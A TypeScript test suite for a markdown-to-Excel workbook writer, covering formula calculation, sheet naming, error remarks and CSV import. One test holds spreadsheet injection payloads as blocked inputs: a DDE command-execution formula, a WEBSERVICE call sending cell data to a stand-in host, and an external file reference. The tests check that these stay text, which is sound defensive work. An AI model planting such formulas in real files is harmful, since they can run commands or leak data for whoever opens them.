import { unzipSync, strFromU8 } from 'fflate'
import { expect, test } from 'vitest'
import { documentText } from '../../attachments/document-text.ts'
import { writeWorkbook } from './workbook-file.ts'

const noFiles = (): Promise<Uint8Array> => Promise.reject(new Error('No file is needed'))
const rowsOf = async (bytes: Uint8Array): Promise<string[]> => (await documentText(bytes, 'sheet')).text.split('\n')

const COSTS = `# Costs 2026

| Month | Rent | Power | Sum | Due | Postcode |
|---|--:|---|---|---|---|
| January | $900.00 | $80.50 | =B2+C2 | 2026-01-31 | 01067 |
| February | $900.00 | $75 | =B3+C3 | =EDATE(E2, 1) | 80331 |
| **Total** | **=SUM(B2:B3)** | | =SUM(D2:D3) |

# Overview

| What | Value |
|---|---|
| Power | ='Costs 2026'!D4-'Costs 2026'!B4 |
| Product | =B2*B2*2 |
| High \\| low | =IF(B2>100,"high","low") |
`

test('tables become sheets that calculate with each other, and hold their values', async () => {
  const { bytes, remarks, text } = await writeWorkbook(COSTS, noFiles)
  expect(await rowsOf(bytes)).toEqual([
    '--- Sheet “Costs 2026” ---',
    '1\tMonth\tRent\tPower\tSum\tDue\tPostcode',
    '2\tJanuary\t900\t80.5\t=B2+C2 → 980.5\t2026-01-31\t01067',
    '3\tFebruary\t900\t75\t=B3+C3 → 975\t=EDATE(E2, 1) → 2026-02-28\t80331',
    '4\tTotal\t=SUM(B2:B3) → 1800\t\t=SUM(D2:D3) → 1955.5',
    '',
    '--- Sheet “Overview” ---',
    '1\tWhat\tValue',
    "2\tPower\t='Costs 2026'!D4-'Costs 2026'!B4 → 155.5",
    '3\tProduct\t=B2*B2*2 → 48360.5',
    '4\tHigh | low\t=IF(B2>100,"high","low") → high',
    '',
  ])
  expect(remarks.join('\n')).toContain('Costs 2026!D4 =SUM(D2:D3) → 1955.5')
  // Results look like what they are calculated from.
  const styles = strFromU8(unzipSync(bytes)['xl/styles.xml']!)
  expect(styles).toContain('yyyy-mm-dd')

  expect(text).toContain('| **Total** | **=SUM(B2:B3) → 1800** |  | =SUM(D2:D3) → 1955.5 |')
  const again = await writeWorkbook(text!, noFiles)
  expect(again.text).toBe(text)
  expect(await rowsOf(again.bytes)).toEqual(await rowsOf(bytes))
})

test('the model hears of what it may not have meant', async () => {
  const text = `Some words
# Q1/Q2
| a | b |
|---|---|
| 1.200,50 | =SUMME(A1:A2) |
| x<br>y \\* **z** | ='Q1/Q2'!A1 |
| =1,5*2 | =SUM(A1;A2) |
| =Gone!A1 | =SUM(A1:A2 |`
  const { bytes, remarks } = await writeWorkbook(text, noFiles)
  expect(remarks.slice(0, 4)).toEqual([
    'The sheet “Q1/Q2” is called “Q1-Q2”',
    'Only tables become cells. Left out: “Some words”',
    'Sums pass over these, which stayed text (write 1200.50 and 2026-01-31): Q1-Q2!A2 “1.200,50”',
    'These formulas failed: ' +
      'Q1-Q2!B2: #NAME?, Q1-Q2!A4: #ERROR!, Q1-Q2!B4: #ERROR!, Q1-Q2!A5: #ERROR!. They have English names, commas, and numbers as 1.5.',
  ])
  expect((await rowsOf(bytes)).slice(2, 6)).toEqual([
    '2\t1.200,50\t=SUMME(A1:A2)',
    "3\tx<br>y * z\t='Q1-Q2'!A1 → a",
    '4\t=1,5*2\t=SUM(A1;A2)',
    '5\t=Gone!A1\t=SUM(A1:A2) → 0',
  ])
  // Office programs would take the workbook for damaged.
  const formulas = strFromU8(unzipSync(bytes)['xl/worksheets/sheet1.xml']!).match(/<f>.*?<\/f>/g)
  expect(formulas).toEqual(['<f>SUMME(A1:A2)</f>', "<f>'Q1-Q2'!A1</f>", '<f>SUM(A1:A2)</f>'])

  await expect(writeWorkbook('Hello', noFiles)).rejects.toThrow('no table')
  const two = '# A\n| a |\n|---|\n| 1 |\n\n| b |\n|---|\n| 2 |'
  await expect(writeWorkbook(two, noFiles)).rejects.toThrow('Below “A” stand two tables')
  // No program opens a cell with more.
  const long = `# A\n| a |\n|---|\n| ${'a'.repeat(32_768)} |`
  await expect(writeWorkbook(long, noFiles)).rejects.toThrow('The text for A!A2 has 32768 letters')
  await expect(writeWorkbook('![](a.csv)', async () => new Uint8Array())).rejects.toThrow('no rows in a.csv')
})

test('what office programs calculate is left to them, and what would reach beyond the workbook stays text', async () => {
  const months = ['Jan', 'Feb 2'].map((name) => `# ${name}\n| a | b |\n|---|---|\n| x | 1 |\n`).join('\n')
  const formulas = {
    "=SUM('Jan:Feb 2'!B2)": true,
    '=INDIRECT("Jan!B2")': true,
    '=SUM(OFFSET(Jan!B2,0,0,1))': true,
    '=B2*2': true,
    '=WEBSERVICE("https://a.example/?"&Jan!B2)': false,
    "=cmd|'/c calc'!A0": false,
    "='[Other.xlsx]Jan'!A1": false,
    '=SUM(Jan:Gone!B2)': false,
  }
  const rows = Object.keys(formulas).map((formula) => `| x | ${formula.replace('|', '\\|')} |`)
  const { bytes, remarks } = await writeWorkbook(`${months}\n# All\n| a | b |\n|---|---|\n${rows.join('\n')}`, noFiles)
  const parts = unzipSync(bytes)
  const stored = strFromU8(parts['xl/worksheets/sheet3.xml']!).match(/(?<=<f>).*?(?=<\/f>)/g)
  expect(stored?.map((formula) => `=${formula.replaceAll('&quot;', '"').replaceAll('&apos;', "'")}`)).toEqual(
    Object.keys(formulas).slice(0, 4),
  )
  const told = remarks.join('\n')
  expect(told).toContain('stayed text, since they would speak with the web or other files: All!B6, All!B7, All!B8')
  expect(told).toContain('These formulas failed: All!B9: #ERROR!')
  expect(told).toContain('All!B5 =B2*2 → calculated when opened')
})

test('a link has the value of its label, and what may read an unknown value is left to office programs', async () => {
  const rows = [
    '| =HYPERLINK("https://a.example/?a=(1,2", "Offer, "&B2) | 3 |',
    '| =LEN(A2)+SUM(B2:B2) | =HYPERLINK("https://a.example") |',
    '| =INDIRECT("B2") | =AGGREGATE(9,6,B2) |',
    '| =OFFSET(B2,0,0) | =B4*2 |',
  ]
  const { remarks, bytes } = await writeWorkbook(`| a | b |\n|---|---|\n${rows.join('\n')}`, noFiles)
  const [failed = ''] = remarks.filter((remark) => remark.startsWith('These formulas failed'))
  expect(failed.match(/\w+!\w+: \S+?(?=[,.])/g)).toEqual(['Sheet1!B4: #NAME?', 'Sheet1!B5: #NAME?'])
  const told = remarks.join('\n')
  expect(told).toContain('→ Offer, 3')
  expect(told).toContain('=LEN(A2)+SUM(B2:B2) → 11')
  expect(told).toContain('=HYPERLINK("https://a.example") → https://a.example')
  expect(told.match(/→ calculated when opened/g)).toHaveLength(2)
  expect(strFromU8(unzipSync(bytes)['xl/worksheets/sheet1.xml']!)).toContain('<f>HYPERLINK(')
})

test.each([
  ['=IFERROR(AGGREGATE(9,6,B1),0) | 2 | =IFERROR(A1,5) | =B1*2', ' → 4'],
  ['3 | =LET(double,LAMBDA(x,x*2),double(A1))', ' → 6'],
])('what follows from a function that the engine doesn’t know has no value: %s', async (row, end) => {
  const { bytes } = await writeWorkbook(`| ${row} |`, noFiles)
  expect((await rowsOf(bytes))[1]).toBe(`1\t${row.replaceAll(' | ', '\t')}${end}`)
})

test('the rows of a file need not pass through the model, and none of them calculates', async () => {
  const file = '\ufeffName;Betrag;Tag\n"Müller; Co";1.200,50;31.01.2026\n=HYPERLINK("x");7,25;1.2.2026'
  const markdown = '# Sales\n![](my%20sales.csv)\n| Total | =SUM(B2:B3) |'
  const { bytes, text } = await writeWorkbook(markdown, async (name) => {
    expect(name).toBe('my sales.csv')
    return new TextEncoder().encode(file)
  })
  const rows = [
    '2\tMüller; Co\t1200.5\t2026-01-31',
    '3\t=HYPERLINK("x")\t7.25\t2026-02-01',
    '4\tTotal\t=SUM(B2:B3) → 1207.75',
  ]
  expect((await rowsOf(bytes)).slice(2, 5)).toEqual(rows)
  expect(strFromU8(unzipSync(bytes)['xl/worksheets/sheet1.xml']!).match(/<f>.*?<\/f>/g)).toEqual(['<f>SUM(B2:B3)</f>'])
  // It is read again without the file.
  expect((await rowsOf((await writeWorkbook(text!, noFiles)).bytes)).slice(2, 5)).toEqual(rows)
})

test.each(['[plan](http://a.example)', 'D:\\plans\\\nD:\\more', '**2*3 | <br> &amp; `x` _'])(
  'the text %j of a file is the same when the workbook is written anew',
  async (words) => {
    const file = new TextEncoder().encode(`Name\n"${words}"`)
    const { text, bytes } = await writeWorkbook('![](a.csv)', async () => file)
    expect(await rowsOf((await writeWorkbook(text!, noFiles)).bytes)).toEqual(await rowsOf(bytes))
  },
)
